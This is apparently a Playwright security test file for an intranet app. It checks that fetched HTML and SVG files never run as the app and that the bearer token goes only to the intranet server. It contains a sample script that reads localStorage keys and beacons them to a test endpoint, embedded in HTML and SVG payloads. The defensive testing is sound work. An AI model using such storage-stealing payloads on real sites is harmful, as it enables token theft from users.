import type { Download, Page, Request } from '@playwright/test';
import { expect, memberApi, openSignedIn, pushStreamOpen, test, type DevServer } from './fixtures';
import { DEV_URL, WEB_URL } from './ports';

// Files and pictures from addresses that the server's content gives: a fetched file never runs
// as the app, and the member's token goes to the intranet server and nowhere else.

const NEWS_ID = 2003;
const NEWS_TITLE = 'Nytt pensionsavtal för alla anställda';

/**
 * Shows the news item with these fields in place of its own: its request is answered by a fault
 * with the changed record.
 */
async function showNewsWith(page: Page, dev: DevServer, changes: Record<string, unknown>) {
  const record = await memberApi<Record<string, unknown>>(`news/item/${NEWS_ID}`);
  await dev.fault({
    path: `/umbraco/api/news/item/${NEWS_ID}`,
    method: 'GET',
    count: 10,
    status: 200,
    contentType: 'application/json; charset=utf-8',
    body: { ...record, ...changes },
  });
  await dev.push(NEWS_ID);
  await expect(page.getByRole('heading', { name: NEWS_TITLE, exact: true })).toBeVisible();
}

/**
 * What a hostile file's script does when it runs: read the page's storage (where the browser
 * build keeps the token record) and send what it found to the dev server, whose log shows it.
 */
const REPORT = `(function () {
  var found;
  try { found = Object.keys(localStorage).join(',') || '-'; } catch (e) { found = 'nekad'; }
  var url = '${DEV_URL}/lacka?fran=' + encodeURIComponent(location.origin) +
    '&nycklar=' + encodeURIComponent(found);
  try { fetch(url, { mode: 'no-cors' }); } catch (e) {}
  new Image().src = url;
})();`;

const HOSTILE = [
  {
    name: 'Mötesanteckningar (HTML)',
    path: '/media/filer/Motesanteckningar.html',
    contentType: 'text/html; charset=utf-8',
    saved: /^Motesanteckningar-[0-9a-f]{12}\.html$/,
    body: `<!doctype html><html lang="sv"><title>Anteckningar</title><h1>Anteckningar</h1><script>${REPORT}</script></html>`,
  },
  {
    name: 'Organisationsschema (SVG)',
    path: '/media/filer/Organisationsschema.svg',
    contentType: 'image/svg+xml',
    saved: /^Organisationsschema-[0-9a-f]{12}\.svg$/,
    body: `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><rect width="40" height="40"/><script><![CDATA[${REPORT}]]></script></svg>`,
  },
];

const link = (name: string, address: string) => `<a href="FILE_URL=${address}">${name}</a>`;

/** Requests the hostile files' scripts sent, if any ran. */
const reports = async (dev: DevServer) =>
  (await dev.requests()).filter((e) => e.url.startsWith('/lacka'));

/** What one tap on a file link led to: the tabs it opened and the downloads it saved. */
async function tapFile(page: Page, name: string) {
  const tabs: Page[] = [];
  const downloads: Download[] = [];
  const onTab = (tab: Page) => void tabs.push(tab);
  const onDownload = (download: Download) => void downloads.push(download);
  page.context().on('page', onTab);
  page.on('download', onDownload);
  await page.getByRole('link', { name, exact: true }).click();
  await expect.poll(() => tabs.length + downloads.length, { timeout: 10_000 }).toBeGreaterThan(0);
  await expect(page.getByText('Hämtar fil')).toHaveCount(0);
  // A fixed wait: a script in an opened file would have run and reported by now; none does.
  await page.waitForTimeout(1500);
  page.context().off('page', onTab);
  page.off('download', onDownload);
  return { tabs, downloads };
}

test('a file that could run script is saved, never opened as the app; a PDF and a picture open in a tab', async ({
  page,
  dev,
}) => {
  test.setTimeout(90_000);
  await openSignedIn(page);
  await pushStreamOpen(page);
  // The token record is where a file's script running as the app would find it.
  expect(await page.evaluate(() => localStorage.length)).toBeGreaterThan(0);

  for (const file of HOSTILE) {
    await dev.fault({
      path: file.path,
      method: 'GET',
      count: 10,
      status: 200,
      contentType: file.contentType,
      body: file.body,
    });
  }
  await showNewsWith(page, dev, {
    text: [
      ...HOSTILE.map((file) => link(file.name, `${DEV_URL}${file.path}`)),
      link('Pensionsavtalet (PDF)', `${DEV_URL}/media/filer/Pensionsavtal-Sammanfattning.pdf`),
      link('Historiken (PNG)', `${DEV_URL}/media/public/sektioner/historia.png`),
    ]
      .map((a) => `<p>${a}</p>`)
      .join(''),
  });

  for (const file of HOSTILE) {
    await dev.clearRequests();
    const { tabs, downloads } = await tapFile(page, file.name);
    expect(await reports(dev), `${file.name}: its script ran`).toEqual([]);
    expect(
      tabs.map((tab) => tab.url()),
      `${file.name} opened in a tab`,
    ).toEqual([]);
    // Saved under its cache name, as plain bytes.
    expect(downloads.map((d) => d.suggestedFilename())).toEqual([
      expect.stringMatching(file.saved),
    ]);
    // The file was fetched as written, with the token: it is on the intranet server.
    expect(
      (await dev.requests())
        .filter((e) => e.url.startsWith('/media/filer/'))
        .map((e) => [e.url, e.bearer]),
    ).toEqual([[file.path, true]]);
  }

  // Types that carry no script still open in a tab, from an object URL of the app's page.
  for (const [name, type] of [
    ['Pensionsavtalet (PDF)', 'application/pdf'],
    ['Historiken (PNG)', 'image/png'],
  ]) {
    const { tabs, downloads } = await tapFile(page, name);
    expect(downloads, `${name} was saved`).toEqual([]);
    expect(tabs.map((tab) => tab.url())).toEqual([expect.stringMatching(`^blob:${WEB_URL}/`)]);
    expect(await tabs[0].evaluate(() => document.contentType)).toBe(type);
    await Promise.all(tabs.map((tab) => tab.close()));
  }
  expect(await reports(dev)).toEqual([]);
});

/** Every request the page sends, with whether it carried an `Authorization` header (never its value). */
function watchRequests(page: Page) {
  const seen: Promise<{ url: string; authorized: boolean }>[] = [];
  page.on('request', (request: Request) => {
    seen.push(
      request.allHeaders().then(
        (headers) => ({ url: request.url(), authorized: headers.authorization !== undefined }),
        () => ({ url: request.url(), authorized: false }),
      ),
    );
  });
  return () => Promise.all(seen);
}

test('a picture address with white space before it never takes the token to the web app’s own site', async ({
  page,
  dev,
}) => {
  const requests = watchRequests(page);
  await openSignedIn(page);
  await pushStreamOpen(page);
  const record = await memberApi<{ image: string }>(`news/item/${NEWS_ID}`);
  expect(record.image.startsWith(`${DEV_URL}/media/`)).toBe(true);
  // White space that String.prototype.trim removes but the URL parser keeps: the browser reads
  // such an address as a path on the web app's own site.
  const spaces = ['\u00a0', '\ufeff', '\u2028', '\u3000'];
  const slide = (imgUrl: string) => ({ imgUrl, imageRatio: 2, header: '', text: '' });
  await dev.clearRequests();
  await showNewsWith(page, dev, {
    image: `${spaces[0]}${record.image}`,
    slider: [
      ...spaces.slice(1).map((space) => slide(`${space}${record.image}`)),
      slide(record.image),
    ],
  });

  // The plain address, as a control: on the intranet server, with the token.
  const pictureUrl = record.image.slice(DEV_URL.length);
  await expect
    .poll(async () =>
      (await dev.requests()).some((e) => e.url === pictureUrl && e.bearer && e.status < 400),
    )
    .toBe(true);
  // Each address with white space was asked for on the web app's site (the browser's reading of
  // it), and no request but the intranet server's carried the token.
  for (const space of spaces) {
    const asked = `${WEB_URL}/${encodeURI(space)}${DEV_URL}/`;
    await expect
      .poll(async () => (await requests()).filter((r) => r.url.startsWith(asked)).length, {
        message: asked,
      })
      .toBeGreaterThan(0);
  }
  const sent = await requests();
  expect(sent.filter((r) => r.authorized && !r.url.startsWith(`${DEV_URL}/`))).toEqual([]);
  expect(sent.filter((r) => r.authorized).length).toBeGreaterThan(0);
});

test('a file that cannot be fetched closes "Hämtar fil" and says so, and the dialog closes', async ({
  page,
  dev,
}) => {
  test.setTimeout(60_000);
  await openSignedIn(page);
  await pushStreamOpen(page);
  const failures = [
    { name: 'Saknad bilaga', path: '/media/filer/Saknad-bilaga.pdf', fault: { status: 404 } },
    { name: 'Trasig bilaga', path: '/media/filer/Trasig-bilaga.pdf', fault: { status: 500 } },
    { name: 'Avbruten bilaga', path: '/media/filer/Avbruten-bilaga.pdf', fault: { drop: true } },
  ];
  for (const { path, fault } of failures) {
    await dev.fault({ path, method: 'GET', count: 10, ...fault });
  }
  await showNewsWith(page, dev, {
    text: failures.map((f) => `<p>${link(f.name, `${DEV_URL}${f.path}`)}</p>`).join(''),
  });

  for (const { name, path } of failures) {
    const tabs: Page[] = [];
    const downloads: Download[] = [];
    const onTab = (tab: Page) => void tabs.push(tab);
    const onDownload = (download: Download) => void downloads.push(download);
    page.context().on('page', onTab);
    page.on('download', onDownload);
    await dev.clearRequests();
    await page.getByRole('link', { name, exact: true }).click();
    const dialog = page.getByRole('dialog', { name: 'Öppna fil', exact: true });
    await expect(dialog).toBeVisible();
    await expect(dialog).toContainText('Filen kunde inte hämtas. Försök igen senare.');
    await expect(page.getByText('Hämtar fil')).toHaveCount(0);
    await dialog.getByRole('button', { name: 'Okej' }).click();
    await expect(dialog).toHaveCount(0);
    // The member is back on the news item, and nothing was opened or saved.
    await expect(page.getByRole('link', { name, exact: true })).toBeVisible();
    // Chromium asks again by itself when a connection closes without an answer.
    expect(
      (await dev.requests()).some((e) => e.url === path),
      name,
    ).toBe(true);
    page.context().off('page', onTab);
    page.off('download', onDownload);
    expect([tabs.length, downloads.length], name).toEqual([0, 0]);
  }
});
